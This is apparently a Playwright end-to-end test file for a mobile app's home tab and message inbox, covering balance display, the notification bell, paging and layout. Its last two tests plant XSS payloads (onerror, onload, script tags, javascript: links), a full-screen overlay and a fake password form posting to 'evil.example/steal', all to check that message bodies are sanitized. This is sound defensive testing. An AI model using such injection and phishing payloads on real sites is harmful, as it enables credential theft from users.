/*
 * Drives the home tab and the messages behind its bell on a phone-sized page, against a real
 * server filled with demo data. The tests also reach into that server's database, to read the
 * balance the page must show or to put a message in before the page opens. Each test works on its
 * own phone and closes it, but the database lasts for the whole file. Order therefore matters: the
 * first test counts exactly three unread messages and reads them all, and the tests that add
 * messages come after it.
 */
import { describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { screen, useApp } from './harness';
import { outputdollars } from '../src/core/format';
import { notify } from '../server/notify';
import { getUserByMobile } from '../server/users';

/**
 * Registers the hooks that start and stop server and browser. `e2e.server` throws until they have
 * run, so it is read only inside functions and tests.
 */
const e2e = useApp();

const DEMO = '13800138000';
/**
 * Queries at each call, so the figure is the one in the database now. The casts rely on the demo
 * data holding this user and an account row for it.
 */
const demoMoney = (): number => {
  const demo = getUserByMobile(e2e.server.ctx.db, DEMO) as { id: number };
  return (e2e.server.ctx.db.prepare('SELECT money FROM accounts WHERE user_id = ?').get(demo.id) as { money: number }).money;
};

/**
 * Returns once the login screen has gone. The figures may still be on their way, so tests poll for
 * them.
 */
async function home(page: Page): Promise<void> {
  await e2e.login(page, DEMO);
}

const bell = (page: Page) => screen(page, 'index_main').getByRole('button', { name: '消息' });

/** Whether the bell wobbled at any of a few looks spread over `ms`. */
async function wobbles(page: Page, ms: number): Promise<boolean> {
  // For 2500 ms this makes ten looks, at 0, 250 and so on to 2250. The first hit ends it, while a
  // false result takes the full time. A wobble that starts and ends between two looks is missed.
  for (let t = 0; t < ms; t += 250) {
    if ((await bell(page).getAttribute('data-wobble')) === '1') return true;
    await page.waitForTimeout(250);
  }
  return false;
}

describe('home tab and messages', () => {
  it('shows the grouped balance, shakes the bell, and after every unread message is read the bell rests', async () => {
    const { context, page } = await e2e.phone();
    await home(page);
    const index = screen(page, 'index_main');
    // The expected text is made with the client's own formatter from the database value, so the
    // test follows the demo data instead of fixing a number.
    await expect.poll(() => index.locator('[data-figure="money"]').textContent()).toBe(outputdollars(String(demoMoney())));
    // Guards the next pattern, which demands at least one comma group: `1,000` matches, `999`
    // would not.
    expect(demoMoney()).toBeGreaterThanOrEqual(1000);
    expect(await index.locator('[data-figure="money"]').textContent()).toMatch(/^\d{1,3}(,\d{3})+$/);
    // The comma group is optional here, but the first digit must be 1 to 9, so a figure of `0`
    // fails.
    expect(await index.locator('[data-figure="dMoney"]').textContent()).toMatch(/^[1-9]\d{0,2}(,\d{3})*$/);
    expect(await wobbles(page, 2500)).toBe(true);
    // The banners are handed to the discover columns through the store.
    const stored = await page.evaluate(() => localStorage.getItem('qljsLoopImg'));
    // The stored value is JSON text and is parsed first. The port is left open in the pattern
    // because the server takes a free one at each start.
    expect(JSON.parse(stored ?? '""')).toMatch(/^http:\/\/127\.0\.0\.1:\d+\/api\/files\/banner\/qljs\.svg$/);

    await bell(page).click();
    const list = screen(page, 'message_list');
    await expect.poll(() => list.locator('li').count()).toBe(15);
    // Looked up again at each use, so the count falls as messages are read.
    const unread = list.locator('li:has([data-unread="1"])');
    expect(await unread.count()).toBe(3);
    // Each round opens whatever is then the first unread message. The loop ends only because
    // reading clears the mark; if it stayed, the test would run into its time limit.
    while ((await unread.count()) > 0) {
      await unread.first().getByRole('button').click();
      const detail = screen(page, 'message_detail');
      await expect.poll(() => detail.locator('h2').textContent()).not.toBe(null);
      expect(await detail.locator('p').first().textContent()).toMatch(/^\d{4}-\d{2}-\d{2} \d{2}:\d{2}:\d{2}$/);
      await detail.getByRole('button', { name: '返回' }).click();
      // The detail has to be gone before the next round, or it would still lie over the list that
      // is tapped next.
      await expect.poll(() => detail.count()).toBe(0);
    }

    // Reaching the bottom loads the next, older page.
    await list.locator('[data-paged-list]').evaluate((el) => el.scrollTo(0, el.scrollHeight));
    // 15 and 15 make 30: the older page is added below the first one and does not replace it.
    await expect.poll(() => list.locator('li').count()).toBe(30);

    // Set up before the tap on back, since that tap is what makes the home tab ask for its data
    // again.
    const reloaded = page.waitForResponse((r) => r.url().endsWith('/api/system/common/getIndexData'));
    await screen(page, 'message').getByRole('button', { name: '返回' }).click();
    // A count of 0 from the server shows that the reading was recorded there, not just in the
    // page's own marks.
    expect(await (await reloaded).json()).toMatchObject({ retCode: '1', datas: { msgCount: 0 } });
    await page.waitForTimeout(300);
    expect(await wobbles(page, 2500)).toBe(false);
    await context.close();
  });

  it('the balance area is as tall before its figures come as with them: nothing below it moves when they arrive', async () => {
    const { context, page } = await e2e.phone();
    await home(page);
    const index = screen(page, 'index_main');
    await expect.poll(() => index.locator('[data-figure="dMoney"]').textContent()).toMatch(/\d/);
    // Measuring, emptying and restoring happen in one `evaluate`, so no script of the app can run
    // in between and change the figures.
    const heights = await index
      .locator('section')
      .first()
      .evaluate((top) => {
        const figures = [...top.querySelectorAll<HTMLElement>('[data-figure]')];
        const texts = figures.map((f) => f.textContent);
        const withFigures = top.getBoundingClientRect().height;
        for (const f of figures) f.textContent = '';
        // Asking for the rectangle makes the browser lay the page out again, so this height
        // already belongs to the emptied figures.
        const without = top.getBoundingClientRect().height;
        figures.forEach((f, i) => {
          f.textContent = texts[i] ?? '';
        });
        return { withFigures, without };
      });
    expect(heights.without).toBe(heights.withFigures);
    await context.close();
  });

  it('a greyed tile shows the not-open alert; the guide opens', async () => {
    const { context, page } = await e2e.phone();
    await home(page);
    const index = screen(page, 'index_main');
    await index.getByRole('button', { name: 'Harvo' }).click();
    const alert = page.getByRole('alertdialog');
    // `toContain`, because the alert's text also includes its button.
    await expect.poll(() => alert.textContent()).toContain(' 该功能暂未开放，敬请期待！');
    await alert.getByRole('button', { name: '确定' }).click();
    // A pattern, since the button's name may hold more than these words.
    await index.getByRole('button', { name: /新手入门指导/ }).click();
    const guide = screen(page, 'orientation');
    await expect.poll(() => guide.locator('h2').allTextContents()).toEqual(['基本简介篇', '名词解释篇', '经济模型', '会员须知']);
    await context.close();
  });

  it('a press on the bell sends the list request at once, and the tap that follows takes its answer over', async () => {
    const { context, page } = await e2e.phone();
    await home(page);
    // The home tab fetches the code of what its taps open once its page is drawn.
    await expect
      .poll(() => page.evaluate(() => performance.getEntriesByType('resource').some((e) => /\/message_list-[^/]*\.js$/.test(e.name))))
      .toBe(true);
    // The resource entry tells that the code was fetched, not that it has run; the pause leaves
    // time for that.
    await page.waitForTimeout(300);
    const sent: string[] = [];
    // Attached after the start, so what it collects comes from the press and the tap.
    page.on('request', (r) => {
      if (r.url().endsWith('/api/user/message/getUserMessageList')) sent.push(r.postData() ?? '');
    });
    const box = await bell(page).boundingBox();
    if (!box) throw new Error('no bell on screen');
    // Press and release are separate steps here, so that the request can be counted while the
    // button is still down.
    await page.mouse.move(box.x + box.width / 2, box.y + box.height / 2);
    await page.mouse.down();
    // Before the finger lifts.
    await expect.poll(() => sent.length).toBe(1);
    await page.mouse.up();
    const list = screen(page, 'message_list');
    await expect.poll(() => list.locator('li').count()).toBe(15);
    await page.waitForTimeout(300);
    // One entry and not two: the tap used the answer of the press. The 300 ms before this give a
    // second request time to show.
    expect(sent).toEqual(['compareId=&model=0&pageCount=15']);
    await context.close();
  });

  it('a message body is cleaned before it is drawn', async () => {
    const demo = getUserByMobile(e2e.server.ctx.db, DEMO) as { id: number };
    // Stored before the page opens, so the first list already has it. Each script part sets
    // `__hit` to its own number, so a failure tells which one ran.
    notify(
      e2e.server.ctx.db,
      e2e.server.ctx.clock.now(),
      demo.id,
      '格式测试',
      '<p>正文<b>加粗</b></p><img src="x" onerror="window.__hit=1"><script>window.__hit=2</script><a href="javascript:window.__hit=3">链接</a>',
    );
    const { context, page } = await e2e.phone();
    await home(page);
    await bell(page).click();
    const list = screen(page, 'message_list');
    await list.getByRole('button', { name: '格式测试' }).click();
    const detail = screen(page, 'message_detail');
    // Bold text survives, so the cleaning must not simply strip all markup.
    await expect.poll(() => detail.locator('b').textContent()).toBe('加粗');
    expect(await detail.locator('script').count()).toBe(0);
    expect(await detail.locator('[onerror]').count()).toBe(0);
    expect(await detail.locator('a').getAttribute('href')).toBeNull();
    // An image's `onerror` fires only after its load fails, so the check for `__hit` has to wait a
    // little.
    await page.waitForTimeout(200);
    expect(await page.evaluate(() => (window as unknown as { __hit?: number }).__hit)).toBeUndefined();
    await context.close();
  });

  it('a message body can neither cover the header nor run anything: the back arrow stays tappable', async () => {
    const demo = getUserByMobile(e2e.server.ctx.db, DEMO) as { id: number };
    const cover = 'position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#fff';
    notify(
      e2e.server.ctx.db,
      e2e.server.ctx.clock.now(),
      demo.id,
      '遮挡测试',
      [
        '<style>*{pointer-events:none!important}header{visibility:hidden!important}</style>',
        `<div style="${cover}" onclick="window.__hit=1">系统升级，请重新输入密码</div>`,
        '<form action="https://evil.example/steal" method="post"><input name="pw" placeholder="请输入登录密码"><button>确认</button></form>',
        `<a href="javascript:window.__hit=2" style="${cover}">继续</a>`,
        '<img src="x" onerror="window.__hit=3"><svg onload="window.__hit=4"></svg><script>window.__hit=5</script>',
        '<p>正文</p>',
      ].join(''),
    );
    const { context, page } = await e2e.phone();
    await home(page);
    await bell(page).click();
    await screen(page, 'message_list').getByRole('button', { name: '遮挡测试' }).click();
    const detail = screen(page, 'message_detail');
    // The last part of the body is awaited first. Otherwise the zero counts below could pass on a
    // body not drawn yet.
    await expect.poll(() => detail.locator('p', { hasText: '正文' }).count()).toBe(1);
    // Limits the search to the message, because the header has a button of its own.
    const body = detail.locator('article');
    for (const selector of ['style', 'form', 'input', 'button', 'script', '[style]', '[onclick]', '[onerror]', '[onload]', 'a[href]']) {
      // The second argument names the selector in the failure message, which the bare count would
      // not tell.
      expect(await body.locator(selector).count(), selector).toBe(0);
    }
    // The header is what a tap at the back arrow reaches, and the tap takes the user back.
    const back = detail.getByRole('button', { name: '返回' });
    const box = await back.boundingBox();
    expect(box).not.toBeNull();
    const { x, y, width, height } = box as { x: number; y: number; width: number; height: number };
    // Asks the browser which element is on top at the arrow's middle. Elements with
    // `pointer-events: none` are skipped, so the injected style would be noticed as well as a
    // cover. `closest` is there because the point may hit something inside the button.
    const reached = await page.evaluate(
      ([px, py]) =>
        document
          .elementFromPoint(px as number, py as number)
          ?.closest('button')
          ?.getAttribute('aria-label') ?? null,
      [x + width / 2, y + height / 2],
    );
    expect(reached).toBe('返回');
    // The click needs the button to receive it, so a cover makes it fail, after three seconds.
    await back.click({ timeout: 3000 });
    await expect.poll(() => detail.count()).toBe(0);
    await page.waitForTimeout(200);
    expect(await page.evaluate(() => (window as unknown as { __hit?: number }).__hit)).toBeUndefined();
    await context.close();
  });
});
